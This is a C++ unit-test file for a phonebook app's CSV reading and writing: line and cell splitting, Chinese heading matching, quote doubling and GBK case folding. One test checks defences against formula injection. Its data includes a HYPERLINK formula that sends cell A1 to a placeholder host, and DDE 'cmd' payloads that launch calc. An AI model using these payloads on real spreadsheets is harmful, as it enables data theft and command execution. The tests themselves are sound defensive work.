#include <gtest/gtest.h>

#include "contacts/ContactFields.h"
#include "contacts/CsvText.h"

using Cells = std::vector<std::string>;

TEST(CsvText, Lines)
{
    struct Case {
        const char* name;
        std::string text;
        Cells lines;
    } cases[] = {
        {"CR LF lines", "a,b\r\nc,d\r\n", {"a,b", "c,d"}},
        {"blank lines and runs of CR LF are skipped", "\r\n\r\na\r\n\r\n\r\nb", {"a", "b"}},
        {"LF inside a CR LF file becomes a space", "\"x\ny\",z\r\nw\r\n", {"\"x y\",z", "w"}},
        {"LF only file still has lines", "a,b\nc,d\n", {"a,b", "c,d"}},
        {"lines are trimmed", "  a  \r\n \t \r\nb", {"a", "b"}},
        {"CR only file", "a\rb\r", {"a", "b"}},
        {"empty", "", {}},
    };
    for (const Case& c : cases)
        EXPECT_EQ(SplitCsvLines(c.text), c.lines) << c.name;
}

TEST(CsvText, Cells)
{
    struct Case {
        const char* name;
        const char* line;
        Cells cells;
    } cases[] = {
        {"plain", "a,b,c", {"a", "b", "c"}},
        {"quoted comma stays in the cell, quotes become trimmed spaces", "\"Li, Wei\",\"139\"", {"Li, Wei", "139"}},
        {"empty cells in the middle", "a,,c", {"a", "", "c"}},
        {"trailing comma adds no cell", "a,b,", {"a", "b"}},
        {"unbalanced quote runs to the end", "\"a,b,c", {"a,b,c"}},
        {"spaces around cells", " a , \" b \" ", {"a", "b"}},
    };
    for (const Case& c : cases)
        EXPECT_EQ(SplitCsvCells(c.line), c.cells) << c.name;
}

TEST(CsvText, HeadingInAnotherOrderAndCase)
{
    std::array<const char*, kCsvFieldCount> labels = kContactFieldLabels;
    labels[8] = "Other"; // a Latin label shows the case rule
    const CsvHeading h = ReadCsvHeading({"移动电话", "OTHER", "姓名"}, labels);
    EXPECT_EQ(h.columns[6], 0);
    EXPECT_EQ(h.columns[8], 1);
    EXPECT_EQ(h.columns[0], 2);
    EXPECT_EQ(h.columns[1], -1);
    EXPECT_EQ(h.matched, 3);
    EXPECT_EQ(h.bad, 0);
}

TEST(CsvText, BadHeadingListStopsAtNine)
{
    Cells cells{"姓名"};
    for (int i = 1; i <= 12; ++i)
        cells.push_back("X" + std::to_string(i));
    const CsvHeading h = ReadCsvHeading(cells, kContactFieldLabels);
    EXPECT_EQ(h.matched, 1);
    EXPECT_EQ(h.bad, 12);
    std::string expected = "指定的CSV文件中有以下字段无效：\r\n\r\n";
    for (int i = 1; i <= 9; ++i)
        expected += "  X" + std::to_string(i) + "\r\n";
    expected += "  ...\r\n";
    EXPECT_EQ(h.badList, expected);
}

TEST(CsvText, DuplicateHeadingLaterWins)
{
    const CsvHeading h = ReadCsvHeading({"姓名", "传真", "姓名"}, kContactFieldLabels);
    EXPECT_EQ(h.columns[0], 2);
}

TEST(CsvText, WriteCell)
{
    std::string out;
    WriteCsvCell(out, " Zhang San ", true);
    WriteCsvCell(out, "", false);
    WriteCsvCell(out, "   ", false);
    WriteCsvCell(out, "a\"b", false);
    EXPECT_EQ(out, "\"Zhang San\",,,\"a\"\"b\""); // RFC 4180: a quote inside is doubled
}

// Hostile contact fields: nothing breaks out of its cell, no formula start reaches a spreadsheet,
// and the phonebook's own import reads every value back.
TEST(CsvText, HostileCellsStayInTheirCellAndComeBack)
{
    struct Case {
        std::string value;
        std::string written; // the cell as the file holds it
    } cases[] = {
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"click\"\")\""},
        {"Quote\",\"=1+1\",\"", "\"Quote\"\",\"\"=1+1\"\",\"\"\""},
        {"@SUM(1+1)*cmd|' /C calc'!A0", "\"'@SUM(1+1)*cmd|' /C calc'!A0\""},
        {"+cmd|' /C calc'!A0", "\"'+cmd|' /C calc'!A0\""},
        {"-2+3", "\"'-2+3\""},
        {"+8613900000000", "\"+8613900000000\""}, // a number with its sign is a number, not a formula
        {"-5", "\"-5\""},
        {"'=1", "\"''=1\""}, // the mark's own character before a formula start is marked too
        {"'plain", "\"'plain\""},
        {"\"=1", "\"\"\"=1\""},
        {"李四,\"老板\"", "\"李四,\"\"老板\"\"\""},
    };
    for (const Case& c : cases) {
        std::string line;
        WriteCsvCell(line, "first", true);
        WriteCsvCell(line, c.value, false);
        WriteCsvCell(line, "last", false);
        EXPECT_EQ(line, "\"first\"," + c.written + ",\"last\"") << c.value;
        EXPECT_EQ(SplitCsvCells(line), (Cells{"first", c.value, "last"})) << c.value;
    }
    // A line break inside a value would end the contact's line: it becomes a space.
    std::string line;
    WriteCsvCell(line, "a\r\n\"=b", true);
    EXPECT_EQ(SplitCsvLines(line + "\r\n"), Cells{"\"a  \"\"=b\""});
}

// The cell of files no import of ours reads: quoted, quotes doubled, line breaks kept, formula
// starts behind a "'". Read with RFC 4180, every cell is the value or "'" and the value.
TEST(CsvText, MessageCellsParseBackByRfc4180)
{
    auto parse = [](const std::string& text) {
        std::vector<Cells> rows(1);
        std::string cell;
        bool quoted = false, wasQuoted = false;
        for (size_t i = 0; i < text.size(); ++i) {
            const char c = text[i];
            if (quoted) {
                if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') cell += text[++i];
                else if (c == '"') quoted = false;
                else cell += c;
            } else if (c == '"') {
                quoted = wasQuoted = true;
            } else if (c == ',') {
                rows.back().push_back(cell);
                cell.clear();
                wasQuoted = false;
            } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
                rows.back().push_back(cell);
                cell.clear();
                wasQuoted = false;
                rows.emplace_back();
                ++i;
            } else {
                cell += c;
            }
        }
        if (!cell.empty() || wasQuoted) rows.back().push_back(cell);
        if (rows.back().empty()) rows.pop_back();
        return rows;
    };
    const std::string values[] = {"", "plain", "a,b", "say \"hi\"", "\"", "line\r\nbreak\n", "=1+1", "+cmd|x!A0",
                                  "-", "@SUM(A1)", "\tx", "\r=x", "+8613900000000", "短信,\"引号\"\r\n=HYPERLINK()"};
    std::string file;
    for (const std::string& v : values) file += CsvCell(v) + "," + CsvCell("next") + "\r\n";
    const std::vector<Cells> rows = parse(file);
    ASSERT_EQ(rows.size(), std::size(values));
    for (size_t i = 0; i < rows.size(); ++i) {
        const std::string& v = values[i];
        EXPECT_EQ(rows[i], (Cells{CsvFormulaStart(v) ? "'" + v : v, "next"})) << v;
        EXPECT_FALSE(CsvFormulaStart(rows[i][0])) << v;
    }
}

TEST(CsvText, CompareNoCaseKeepsDoubleByteWhole)
{
    EXPECT_EQ(CompareNoCaseMb("Email", "EMAIL"), 0);
    EXPECT_NE(CompareNoCaseMb("姓名", "姓"), 0);
    // 0xC1 0x41 is a GBK character whose trail byte is "A"; it must not fold to 0xC1 0x61.
    EXPECT_NE(CompareNoCaseMb("\xC1\x41", "\xC1\x61"), 0);
}
